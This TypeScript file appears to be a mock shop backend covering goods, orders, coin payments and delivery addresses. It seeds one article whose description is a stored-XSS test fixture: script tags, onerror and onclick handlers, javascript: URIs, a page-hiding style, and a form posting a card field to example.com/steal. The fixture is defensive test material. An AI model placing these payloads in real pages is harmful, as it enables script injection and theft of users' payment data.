// The shop: goods exchanged for the earned coin 翎跃币 (the record's "coin", the balance the goods
// page shows), orders paid from that balance, and each user's delivery addresses.
import type { Ctx, ServiceTable } from '../context';
import { fail, ok } from '../envelope';
import { SAMPLE_ACCOUNTS, type State, type User } from '../state';

/**
 * Amounts are kept as text. vk_price is compared as text with the client's total when ordering,
 * and num goes up by one with each paid order.
 */
export type Goods = {
  id: string;
  name: string;
  cover: string;
  vk_price: string;
  market_price: string;
  num: string;
  desc: string;
};

type Address = {
  id: string;
  uid: string;
  name: string;
  mobile: string;
  province: string;
  city: string;
  district: string;
  desc_address: string;
};

/**
 * goods is the same object as in the shop's list, so its num moves with the shop, while total and
 * address are copies fixed when the order is made.
 */
type Order = {
  id: string;
  uid: string;
  order_no: string;
  goods: Goods;
  total: string;
  address: Address;
  /** "0" waiting for payment, "1" paid */
  status: '0' | '1';
  addtime: string;
};

/**
 * One area serves all users, so ids are unique across accounts and each lookup of an address or
 * order must also compare uid. The two counters hold the next id to give out.
 */
type ShopArea = { addresses: Address[]; orders: Order[]; nextAddress: number; nextOrder: number; goods: Goods[] };

function desc(lines: string[], picture: string): string {
  return `<p>${lines.join('</p><p>')}</p><p><img src="${picture}" width="100%"/></p>`;
}

function sampleGoods(): Goods[] {
  const rows: [string, number, number, number, string[]][] = [
    ['翎跃体育定制足球 5号比赛用球', 1800, 199, 326, ['热压无缝贴合球皮，手感柔软，飞行稳定。', '适合草地与人造草坪，标准5号。']],
    ['主队球迷围巾 双面针织', 600, 69, 1208, ['双面提花针织，冬季观赛保暖必备。', '长150cm，宽18cm。']],
    ['篮球训练护腕 (一对装)', 300, 29, 842, ['高弹吸汗面料，运动不勒手。', '均码，颜色随机。']],
    ['翎跃体育马克杯 350ml', 450, 49, 517, ['陶瓷釉下彩，耐高温可微波。', '杯身印有翎跃体育标志。']],
    ['运动蓝牙耳机 挂耳式', 5200, 399, 96, ['挂耳设计跑步不掉落，IPX5防水。', '续航约8小时，Type-C充电。']],
    ['球星签名海报 (复制版)', 200, 19, 2310, ['铜版纸高清印刷，尺寸60×90cm。', '随机发放一款球星签名海报。']],
  ];
  return rows.map(([name, price, market, num, lines], i) => {
    // Ids follow the row's position: the third row is 303 with cover 20003. Reordering rows
    // renumbers the goods, and a seventh row would take 307, which hostileGoods already uses.
    const id = String(301 + i);
    const cover = `/media/cover/${20001 + i}.png`;
    return {
      id,
      name,
      cover,
      vk_price: String(price),
      market_price: String(market),
      num: String(num),
      desc: desc(lines, cover),
    };
  });
}

// One article whose description carries what a hostile editor could put there: the app must
// draw its text and picture and run none of it (the browser test watches for the marks).
const HOSTILE_DESC =
  '<p>限量版球衣，含队徽刺绣。</p>' +
  '<script>window.__shopHostile = "script"</script>' +
  '<img src="x" onerror="window.__shopHostile = \'onerror\'">' +
  '<p onclick="window.__shopHostile = \'onclick\'" style="position:fixed;top:0;left:0;width:100%;height:100%">尺码齐全，S-XXL。</p>' +
  '<iframe src="javascript:window.__shopHostile = \'iframe\'"></iframe>' +
  '<a href="javascript:window.__shopHostile = \'link\'">查看尺码表</a>' +
  '<form action="https://example.com/steal"><input name="card"/></form>' +
  '<object data="/media/evil.swf"></object><embed src="/media/evil.swf"/>' +
  '<style>body{display:none}</style>' +
  '<p><img src="/media/cover/20007.png" width="100%"/></p>';

function hostileGoods(): Goods {
  return {
    id: '307',
    name: '主队2030赛季球衣 (球迷版)',
    cover: '/media/cover/20007.png',
    vk_price: '2600',
    market_price: '299',
    num: '58',
    desc: HOSTILE_DESC,
  };
}

/**
 * The goods are built inside the callback, so the sales counts that payments change belong to the
 * area made there and not to a module-wide list.
 */
function shop(state: State): ShopArea {
  return state.area('shop', () => seedShop(state, [...sampleGoods(), hostileGoods()]));
}

// The first sample account starts with two addresses and a dozen paid orders, so its order list
// has a second page; the second account starts with none of either.
function seedShop(state: State, goods: Goods[]): ShopArea {
  const area: ShopArea = { addresses: [], orders: [], nextAddress: 1, nextOrder: 1, goods };
  const owner = state.findByMobile(SAMPLE_ACCOUNTS[0].mobile);
  // Without the sample account the shop still has its goods, only no addresses or orders.
  if (!owner) return area;
  const homes: Omit<Address, 'id' | 'uid'>[] = [
    { name: '王小明', mobile: '13800000001', province: '广东省', city: '深圳市', district: '南山区', desc_address: '科技园南区深南大道9966号' },
    { name: '王小明', mobile: '13800000001', province: '北京市', city: '北京市', district: '朝阳区', desc_address: '工人体育场北路8号院' },
  ];
  for (const h of homes) area.addresses.push({ id: String(area.nextAddress++), uid: owner.id, ...h });
  // A fixed start in seconds, so the seeded order numbers and times are the same on every run.
  const start = Math.floor(Date.UTC(2030, 0, 1) / 1000);
  // Orders are pushed a day apart, oldest first, which MyOrder relies on when it reverses the
  // list. The remainder by 6 keeps to the sample goods and leaves out the hostile one at index 6.
  // The last round, i = 11, gives order 12 with goods 306 and the second address.
  for (let i = 0; i < 12; i++) {
    const g = goods[i % 6];
    const id = String(area.nextOrder++);
    area.orders.push({
      id,
      uid: owner.id,
      order_no: `LY${start + i * 86400}${id.padStart(4, '0')}`,
      goods: g,
      total: g.vk_price,
      address: { ...area.addresses[i % 2] },
      status: '1',
      addtime: String(start + i * 86400),
    });
  }
  return area;
}

function addressOut(a: Address) {
  const { uid: _uid, ...rest } = a;
  return rest;
}

function goodsEntry(g: Goods) {
  return { id: g.id, name: g.name, cover: g.cover, vk_price: g.vk_price };
}

/**
 * Lifts the receiver's name and mobile out of the address to the top level and wraps the single
 * goods in a list. The address is the order's own copy, so it shows where the order was sent even
 * after the user edits the saved one.
 */
function orderOut(o: Order) {
  return {
    id: o.id,
    order_no: o.order_no,
    total: o.total,
    status: o.status,
    addtime: o.addtime,
    good_names: [goodsEntry(o.goods)],
    name: o.address.name,
    mobile: o.address.mobile,
    address: {
      province: o.address.province,
      city: o.address.city,
      district: o.address.district,
      desc_address: o.address.desc_address,
    },
  };
}

/**
 * Anything but a positive whole number gives the fallback: a missing value, "0", "-1" and "2.5"
 * alike. Larger values are cut to max, so a pagesize of "80" with a max of 50 becomes 50.
 */
function intParam(ctx: Ctx, name: string, fallback: number, max = 1000): number {
  const n = Number(ctx.param(name));
  return Number.isInteger(n) && n > 0 ? Math.min(n, max) : fallback;
}

/**
 * A coin value that is missing or not a number counts as 0, so a payment is refused instead of
 * writing NaN back to the record.
 */
function balance(user: User): number {
  const n = Number(user.record.coin);
  return Number.isFinite(n) ? n : 0;
}

/**
 * Handlers marked auth read ctx.user without a check of their own, so they depend on a guest being
 * turned away before run is called. Order, Pay and GetAddressList pass 0 as their success code;
 * the others keep the default of ok.
 */
export const shopServices: ServiceTable = {
  'Mall.GetGoodsDetail': {
    run: (ctx) => {
      const goods = shop(ctx.state).goods.find((g) => g.id === ctx.param('goods_id'));
      return goods ? ok({ ...goods }) : fail(1001, '商品不存在或已下架');
    },
  },
  'Mall.Order': {
    auth: true,
    run: (ctx) => {
      const area = shop(ctx.state);
      const goods = area.goods.find((g) => g.id === ctx.param('good_id'));
      if (!goods) return fail(1001, '商品不存在或已下架');
      // Another user's address gets the same answer as one that does not exist.
      const address = area.addresses.find((a) => a.id === ctx.param('address_id') && a.uid === ctx.user!.id);
      if (!address) return fail(1002, '请选择收货地址');
      // The price is the server's: the order's amount is always the goods' own, and a client
      // whose "total" differs showed an out-of-date price.
      if (ctx.param('total') !== goods.vk_price) return fail(1003, '商品价格已变动，请刷新后重试');
      // The number is drawn only after all refusals, so a refused order uses none up.
      const id = String(area.nextOrder++);
      const now = Math.floor(Date.now() / 1000);
      area.orders.push({
        id,
        uid: ctx.user!.id,
        order_no: `LY${now}${id.padStart(4, '0')}`,
        goods,
        total: goods.vk_price,
        address: { ...address },
        status: '0',
        addtime: String(now),
      });
      return ok(id, '下单成功', 0);
    },
  },
  'Mall.Pay': {
    auth: true,
    run: (ctx) => {
      // Check and change in one synchronous step: the balance and the order's state move together,
      // and a second payment of a paid order is refused.
      const order = shop(ctx.state).orders.find((o) => o.id === ctx.param('order_id') && o.uid === ctx.user!.id);
      if (!order) return fail(1001, '订单不存在');
      if (order.status === '1') return fail(1002, '订单已支付');
      const price = Number(order.total);
      const have = balance(ctx.user!);
      // A balance equal to the price is enough and leaves 0: with a price of 1800, 1800 passes and
      // 1799 is refused.
      if (have < price) return fail(1003, '翎跃币余额不足');
      ctx.user!.record.coin = String(have - price);
      order.status = '1';
      // This is the shop's own goods object, so GetGoodsDetail shows the new count, for example
      // 327 after 326.
      order.goods.num = String(Number(order.goods.num) + 1);
      return ok([], '支付成功', 0);
    },
  },
  'Mall.MyOrder': {
    auth: true,
    run: (ctx) => {
      const size = intParam(ctx, 'pagesize', 10, 50);
      const page = intParam(ctx, 'page', 1);
      // filter returns a new array, so reversing it in place leaves the stored order alone. The
      // newest order comes first.
      const mine = shop(ctx.state)
        .orders.filter((o) => o.uid === ctx.user!.id)
        .reverse();
      return ok(mine.slice((page - 1) * size, page * size).map(orderOut));
    },
  },
  'Mall.OrderDetail': {
    auth: true,
    run: (ctx) => {
      const order = shop(ctx.state).orders.find((o) => o.id === ctx.param('order_id') && o.uid === ctx.user!.id);
      return order ? ok(orderOut(order)) : fail(1001, '订单不存在');
    },
  },
  'Mall.GetAddressList': {
    auth: true,
    run: (ctx) => ok(shop(ctx.state).addresses.filter((a) => a.uid === ctx.user!.id).map(addressOut), '', 0),
  },
  'Mall.SetShoppingAddress': {
    auth: true,
    run: (ctx) => {
      const fields = {
        name: ctx.param('receiver') ?? '',
        mobile: ctx.param('mobile') ?? '',
        province: ctx.param('province') ?? '',
        city: ctx.param('city') ?? '',
        district: ctx.param('district') ?? '',
        desc_address: ctx.param('address') ?? '',
      };
      // City and district are not checked, so an address may be stored with either left empty.
      if (!fields.name) return fail(1001, '请填写收货人');
      if (!fields.mobile) return fail(1001, '请填写手机号码');
      if (!fields.province) return fail(1001, '请选择所在地区');
      if (!fields.desc_address) return fail(1001, '请填写详细地址');
      const area = shop(ctx.state);
      const id = ctx.param('id');
      if (id) {
        const existing = area.addresses.find((a) => a.id === id && a.uid === ctx.user!.id);
        if (!existing) return fail(1002, '地址不存在');
        // Replaces all the fields, so a city or district left out of the request is cleared. The
        // object is changed in place, which is why orders keep copies.
        Object.assign(existing, fields);
        return ok([], '修改成功');
      }
      const mine = area.addresses.filter((a) => a.uid === ctx.user!.id);
      // The limit is per user and applies only to adding: the 20th address is accepted, the 21st
      // refused, and editing still works at the limit.
      if (mine.length >= 20) return fail(1003, '最多保存20个收货地址');
      area.addresses.push({ id: String(area.nextAddress++), uid: ctx.user!.id, ...fields });
      return ok([], '添加成功');
    },
  },
};
